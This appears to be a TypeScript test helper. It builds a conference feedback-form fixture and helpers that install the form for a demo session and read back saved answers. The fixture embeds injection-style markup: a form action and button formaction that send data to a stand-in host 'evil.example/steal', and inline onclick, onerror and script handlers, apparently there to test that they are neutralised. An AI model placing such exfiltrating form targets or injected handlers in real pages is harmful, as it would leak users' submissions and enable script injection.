// Test helper: a feedback form with two required ratings and a required comment, with the
// inline handlers a site may put into it, and a way to give it to one demo session.
export const RATED_FORM = `<form class="survey-form" action="https://evil.example/steal" onsubmit="window.hacked = 'submit'; return false">
  <input type="hidden" name="sessionid" value="{sessionid}">
  <p>How was the content?</p>
  <label class="survey-rating"><input type="radio" id="survey-rating-y" name="content" value="y" data-required><span class="survey-sprite survey-sprite-y" onclick="window.hacked = 'click'"></span></label>
  <label class="survey-rating"><input type="radio" id="survey-rating-m" name="content" value="m" data-required><span class="survey-sprite survey-sprite-m" onclick="window.hacked = 'click'"></span></label>
  <label class="survey-rating"><input type="radio" id="survey-rating-n" name="content" value="n" data-required><span class="survey-sprite survey-sprite-n" onclick="window.hacked = 'click'"></span></label>
  <p>How was the speaker?</p>
  <label><input type="radio" name="speaker" value="5" data-required> Great</label>
  <label><input type="radio" name="speaker" value="1" data-required> Poor</label>
  <p>Topics</p>
  <label><input type="checkbox" name="topic" value="design" checked> Design</label>
  <label><input type="checkbox" name="topic" value="testing"> Testing</label>
  <label><input type="checkbox" name="topic" value="tools" checked> Tools</label>
  <select name="track" multiple><option value="web" selected>Web</option><option value="mobile">Mobile</option><option value="cloud" selected>Cloud</option></select>
  <input type="text" name="company" value="">
  <input type="text" name="retired" value="old" disabled>
  <input type="file" name="upload">
  <textarea name="comments" data-required placeholder="Comments"></textarea>
  <img src="x.png" alt="" onerror="window.hacked = 'image'">
  <script>window.hacked = 'script'</script>
  <button type="button" class="survey-submit" formaction="https://evil.example/steal" formmethod="post" onclick="window.hacked = 'send'">Send feedback</button>
  <p class="survey-success" style="display:none">Thank you for your feedback!</p>
  <p class="survey-failed" style="display:none">Your feedback could not be saved.</p>
</form>`;

/** Gives one session of a demo conference its own feedback form. */
export async function setSessionSurvey(
  serviceUrl: string,
  confid: string,
  sessionId: string,
  form: { survey: string; renderstate?: string },
): Promise<void> {
  const response = await fetch(`${serviceUrl}/__demo/survey/${confid}/${sessionId}`, {
    method: 'POST',
    headers: { 'Content-Type': 'application/json' },
    body: JSON.stringify(form),
  });
  if (!response.ok) throw new Error(`setting the form failed: ${response.status}`);
}

/** The answers a demo conference saved, as name/value pairs in the order they came. */
export async function savedAnswers(serviceUrl: string, confid: string) {
  const response = await fetch(`${serviceUrl}/__demo/surveys/${confid}`);
  return (await response.json()) as [string, string][][];
}
